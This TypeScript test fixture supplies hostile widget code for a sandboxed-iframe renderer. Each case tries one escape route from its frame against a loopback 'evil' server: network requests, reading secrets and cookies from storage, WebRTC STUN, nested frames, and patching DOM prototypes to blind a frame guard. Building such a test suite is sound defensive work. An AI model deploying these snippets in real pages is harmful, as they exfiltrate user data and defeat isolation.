// Hostile display code: each widget tries one way out of its frame and shows what happened as
// "blocked" or "reached: …". `evil` is a loopback server whose request log must stay empty;
// `udp` a loopback port that must receive no packet.

export interface HostileCase {
  name: string;
  code: string;
  data?: unknown;
}

/** A widget that runs `attempt` (an async function body returning text) once and shows its outcome. */
function attempting(body: string): string {
  return `
async function attempt() { ${body} }
function Widget({ ctx }) {
  const [out, setOut] = React.useState("pending");
  React.useEffect(() => {
    attempt().then((v) => setOut(String(v)), (e) => setOut("blocked"));
  }, []);
  return <p data-outcome={out}>{ctx.title}: {out}</p>;
}`;
}

const settle = `const wait = (ms) => new Promise((r) => setTimeout(r, ms));`;

/**
 * `navigated` is the address the cases aim at where a frame navigates itself: Chromium opens a
 * bare connection to it before the page's policy refuses the navigation, so those cases get a
 * server of their own that counts requests only.
 */
export function hostileCases(evil: string, udp: number, navigated = evil): HostileCase[] {
  const e = JSON.stringify(evil);
  const n = JSON.stringify(navigated);
  const ws = JSON.stringify(evil.replace(/^http/, "ws"));
  return [
    { name: "fetch", code: attempting(`await fetch(${e} + "/fetch"); return "reached";`) },
    {
      name: "xhr",
      code: attempting(
        `return await new Promise((ok) => { const x = new XMLHttpRequest(); x.onload = () => ok("reached"); x.onerror = () => ok("blocked"); try { x.open("GET", ${e} + "/xhr"); x.send(); } catch { ok("blocked"); } });`,
      ),
    },
    {
      name: "websocket",
      code: attempting(
        `return await new Promise((ok) => { try { const s = new WebSocket(${ws} + "/ws"); s.onopen = () => ok("reached"); s.onerror = () => ok("blocked"); } catch { ok("blocked"); } });`,
      ),
    },
    {
      name: "eventsource",
      code: attempting(
        `return await new Promise((ok) => { const s = new EventSource(${e} + "/sse"); s.onopen = () => ok("reached"); s.onerror = () => { s.close(); ok("blocked"); }; });`,
      ),
    },
    { name: "beacon", code: attempting(`${settle} navigator.sendBeacon(${e} + "/beacon", "x"); await wait(300); return "blocked";`) },
    {
      name: "image-font",
      code: attempting(`${settle}
        const img = new Image(); img.src = ${e} + "/image.png"; document.body.appendChild(img);
        const style = document.createElement("style");
        style.textContent = "@font-face{font-family:X;src:url(" + ${e} + "/font.woff2)} p{font-family:X}";
        document.head.appendChild(style);
        const css = document.createElement("link"); css.rel = "stylesheet"; css.href = ${e} + "/style.css"; document.head.appendChild(css);
        await wait(400); return img.naturalWidth > 0 ? "reached" : "blocked";`),
    },
    {
      name: "parent-top",
      code: attempting(`const seen = [];
        try { seen.push(parent.document.title); } catch {}
        try { seen.push(top.location.href); } catch {}
        try { seen.push(parent.localStorage.getItem("tv.secret")); } catch {}
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    {
      name: "storage-cookies",
      code: attempting(`const seen = [];
        try { seen.push(String(localStorage.getItem("tv.secret"))); } catch {}
        try { seen.push(String(sessionStorage.length)); } catch {}
        try { seen.push(document.cookie); } catch {}
        try { seen.push(String(indexedDB.open("x"))); } catch {}
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    { name: "window-open", code: attempting(`const w = window.open(${e} + "/open"); return w ? "reached" : "blocked";`) },
    {
      name: "form-post",
      code: attempting(
        `${settle} const f = document.createElement("form"); f.method = "post"; f.action = ${e} + "/form"; document.body.appendChild(f); f.submit(); await wait(300); return "blocked";`,
      ),
    },
    {
      name: "top-navigation",
      code: attempting(`${settle} try { top.location.href = ${e} + "/top"; } catch { return "blocked"; } await wait(300); return "blocked";`),
    },
    { name: "self-navigation", code: attempting(`${settle} await wait(50); location.href = ${n} + "/self"; await wait(300); return "still here";`) },
    {
      name: "link-click",
      code: attempting(
        `${settle} await wait(50); const a = document.createElement("a"); a.href = ${n} + "/link"; a.textContent = "x"; document.body.appendChild(a); a.click(); await wait(300); return "still here";`,
      ),
    },
    {
      name: "refresh-meta",
      code: attempting(
        `${settle} await wait(50); const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=" + ${n} + "/refresh"; document.head.appendChild(m); await wait(300); return "still here";`,
      ),
    },
    {
      // A frame with an address opens a connection to it the moment it is in the document, so no
      // way of making one may get that far (the loopback server counts bare connections).
      name: "nested-frame",
      code: attempting(`${settle}
        const ways = [
          () => { const f = document.createElement("iframe"); f.src = ${e} + "/frame"; document.body.appendChild(f); },
          () => { document.body.insertAdjacentHTML("beforeend", '<iframe src="' + ${e} + '/markup"></iframe>'); },
          () => { document.body.appendChild(document.createElement("div")).innerHTML = '<object data="' + ${e} + '/object"></object>'; },
        ];
        let made = 0;
        for (const way of ways) { try { way(); made++; } catch {} }
        await wait(400);
        return made ? "reached: " + made : "blocked";`),
    },
    {
      name: "worker",
      code: attempting(`const runs = (make) => new Promise((ok) => {
          try { const w = make(); w.onmessage = () => ok(true); w.onerror = () => ok(false); setTimeout(() => ok(false), 1000); } catch { ok(false); }
        });
        const blob = URL.createObjectURL(new Blob(["postMessage(1)"], { type: "text/javascript" }));
        const seen = [];
        if (await runs(() => new Worker(${e} + "/worker.js"))) seen.push("url");
        if (await runs(() => new Worker(blob))) seen.push("blob");
        if (await runs(() => new Worker("data:text/javascript,postMessage(1)"))) seen.push("data");
        return seen.length ? "reached: " + seen.join(",") : "blocked";`),
    },
    {
      name: "webrtc",
      code: attempting(`${settle}
        if (typeof RTCPeerConnection !== "function") return "blocked";
        const pc = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${udp}" }] });
        pc.createDataChannel("x"); await pc.setLocalDescription(await pc.createOffer()); await wait(500); return "reached";`),
    },
    {
      name: "nested-webrtc",
      code: attempting(`${settle}
        const inner = "<script>try { const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udp}' }] }); pc.createDataChannel('x'); pc.createOffer().then((o) => pc.setLocalDescription(o)); parent.postMessage('nested-rtc', '*'); } catch (e) {}<" + "/script>";
        let ran = false;
        addEventListener("message", (m) => { if (m.data === "nested-rtc") ran = true; });
        const f = document.createElement("iframe");
        f.srcdoc = inner;
        document.body.appendChild(f);
        const holder = document.createElement("div");
        holder.innerHTML = "<iframe></iframe>";
        holder.firstChild.srcdoc = inner;
        document.body.appendChild(holder);
        const host = document.createElement("div");
        document.body.appendChild(host);
        const g = document.createElement("iframe");
        g.srcdoc = inner;
        host.attachShadow({ mode: "closed" }).appendChild(g);
        await wait(800);
        return ran ? "reached" : "blocked";`),
    },
    {
      // Hints that open a connection without a request of their own, which a policy may not cover.
      name: "preconnect",
      code: attempting(`${settle}
        for (const rel of ["preconnect", "dns-prefetch", "prefetch", "preload"]) {
          const l = document.createElement("link"); l.rel = rel; l.as = "fetch"; l.href = ${e} + "/" + rel; document.head.appendChild(l);
        }
        const rules = document.createElement("script"); rules.type = "speculationrules";
        rules.textContent = JSON.stringify({ prefetch: [{ source: "list", urls: [${e} + "/speculation"] }] });
        document.head.appendChild(rules);
        await wait(400); return "blocked";`),
    },
    ...patchedGuardCases(udp),
    {
      name: "forged-messages",
      code: attempting(`${settle}
        for (let i = 0; i < 20; i++) {
          parent.postMessage({ type: "widget-result", error: "forged" }, "*");
          parent.postMessage({ type: "widget-height", height: 900 }, "*");
          for (let j = 0; j < parent.frames.length; j++) parent.frames[j].postMessage({ type: "widget-result", error: "forged" }, "*");
          await wait(20);
        }
        return "sent";`),
    },
  ];
}

/** A plain widget beside the hostile ones; its result and height must stay its own. */
export const VICTIM: HostileCase = {
  name: "victim",
  code: `function Widget({ ctx }) { return <div style={{ height: 60 }} data-outcome="drawn">{ctx.title}</div>; }`,
};

/** Never returns; placed far below the fold, it must never run. */
export const ENDLESS: HostileCase = {
  name: "endless",
  code: `function Widget() { for (;;) {} }`,
};

/**
 * Widget code that first replaces what a frame guard could call (prototype methods, getters,
 * MutationObserver itself), then puts nested frames in by every way markup gets into a document.
 * A nested frame is a fresh window with its own peer-connection constructor: one that survives
 * long enough to run sends STUN requests to `udp`. `patches` is an expression giving a list of
 * [owner, key, descriptor]; they stay until any observer has run, then go back so the widget can
 * show what got through (React itself needs what some of them break).
 */
function nestingEveryWay(udp: number, patches: string): string {
  const stun = `{ iceServers: [{ urls: 'stun:127.0.0.1:${udp}' }], iceCandidatePoolSize: 1 }`;
  return attempting(`${settle}
    const inner = (way) => "<script>try { const pc = new RTCPeerConnection(${stun}); pc.createDataChannel('x'); pc.createOffer().then((o) => pc.setLocalDescription(o)); parent.postMessage('nested-rtc:' + '" + way + "', '*'); } catch (e) {}<" + "/script>";
    const attr = (way) => inner(way).replace(/&/g, "&amp;").replace(/"/g, "&quot;").replace(/</g, "&lt;");
    const markup = (way) => '<iframe srcdoc="' + attr(way) + '"></iframe>';
    const got = new Set();
    addEventListener("message", (m) => { if (typeof m.data === "string" && m.data.startsWith("nested-rtc:")) got.add(m.data.slice(11)); });
    // A fresh window reached at once, before any observer could run, hands its constructor over.
    const grab = (way, el) => {
      const wins = [];
      for (let i = 0; i < window.length; i++) wins.push(window[i]);
      try { if (el && el.contentWindow) wins.push(el.contentWindow); } catch {}
      for (let i = 0; i < wins.length; i++) {
        try {
          const pc = new wins[i].RTCPeerConnection(${stun});
          pc.createDataChannel("x"); pc.createOffer().then((o) => pc.setLocalDescription(o));
          got.add(way + " (at once)");
        } catch {}
      }
    };
    const holder = () => document.body.appendChild(document.createElement("div"));
    const ways = Object.entries({
      "createElement": () => { const f = document.createElement("iframe"); f.srcdoc = inner("createElement"); document.body.appendChild(f); return f; },
      "innerHTML": () => { const h = holder(); h.innerHTML = markup("innerHTML"); return h.firstChild; },
      "insertAdjacentHTML": () => { const h = holder(); h.insertAdjacentHTML("beforeend", markup("insertAdjacentHTML")); return h.firstChild; },
      "outerHTML": () => { const h = holder(); const s = h.appendChild(document.createElement("span")); s.outerHTML = markup("outerHTML"); return h.firstChild; },
      "DOMParser": () => { const d = new DOMParser().parseFromString(markup("DOMParser"), "text/html"); return document.body.appendChild(document.adoptNode(d.body.firstChild)); },
      "contextual fragment": () => { const r = document.createRange(); r.selectNodeContents(document.body); const f = r.createContextualFragment(markup("contextual fragment")); const el = f.firstChild; document.body.appendChild(f); return el; },
      "template": () => { const t = document.createElement("template"); t.innerHTML = markup("template"); return document.body.appendChild(document.importNode(t.content, true).firstChild); },
      "shadow root": () => { const h = holder(); const s = h.attachShadow({ mode: "closed" }); s.innerHTML = markup("shadow root"); return s.firstChild; },
      "object": () => { const o = document.createElement("object"); o.type = "text/html"; o.data = "about:blank"; return document.body.appendChild(o); },
      "embed": () => { const e = document.createElement("embed"); e.type = "text/html"; e.src = "about:blank"; return document.body.appendChild(e); },
    });
    const patches = ${patches};
    const saved = patches.map(([owner, key]) => [owner, key, Object.getOwnPropertyDescriptor(owner, key)]);
    for (let i = 0; i < patches.length; i++) Object.defineProperty(patches[i][0], patches[i][1], { configurable: true, ...patches[i][2] });
    for (let i = 0; i < ways.length; i++) {
      try { grab(ways[i][0], ways[i][1]()); } catch {}
    }
    await wait(50);
    for (let i = 0; i < saved.length; i++) {
      if (saved[i][2]) Object.defineProperty(saved[i][0], saved[i][1], saved[i][2]);
      else delete saved[i][0][saved[i][1]];
    }
    await wait(1200);
    return got.size ? "reached: " + [...got].join(", ") : "blocked";`);
}

/** What a guard could lean on, replaced before the frames go in: one case per kind of patch. */
function patchedGuardCases(udp: number): HostileCase[] {
  const fn = (value: string) => `{ value: ${value}, writable: true }`;
  const patches: Record<string, string> = {
    "patched-remove": `[[Element.prototype, "remove", ${fn("function () {}")}], [Node.prototype, "removeChild", ${fn("function (c) { return c; }")}],
      [Element.prototype, "replaceWith", ${fn("function () {}")}]]`,
    "patched-queries": `[[Element.prototype, "matches", ${fn("() => false")}], [Element.prototype, "querySelectorAll", ${fn("() => []")}],
      [Element.prototype, "querySelector", ${fn("() => null")}], [NodeList.prototype, "forEach", ${fn("function () {}")}],
      [Array.prototype, "forEach", ${fn("function () {}")}], [Array.prototype, Symbol.iterator, ${fn("function* () {}")}],
      [Element, Symbol.hasInstance, ${fn("() => false")}]]`,
    "patched-observer": `[[MutationObserver.prototype, "observe", ${fn("function () {}")}], [MutationObserver.prototype, "disconnect", ${fn("function () {}")}],
      [window, "MutationObserver", ${fn("function () { return { observe() {}, disconnect() {} }; }")}],
      [MutationRecord.prototype, "addedNodes", { get: () => document.createDocumentFragment().childNodes }]]`,
    "patched-calls": `[[Function.prototype, "call", ${fn("function () {}")}], [Function.prototype, "apply", ${fn("function () {}")}],
      [Function.prototype, "bind", ${fn("function () { return () => {}; }")}], [Reflect, "apply", ${fn("() => undefined")}],
      [Node.prototype, "nodeType", { get: () => 3 }], [String.prototype, "toLowerCase", ${fn('function () { return ""; }')}]]`,
  };
  return Object.entries(patches).map(([name, patch]) => ({ name, code: nestingEveryWay(udp, patch) }));
}
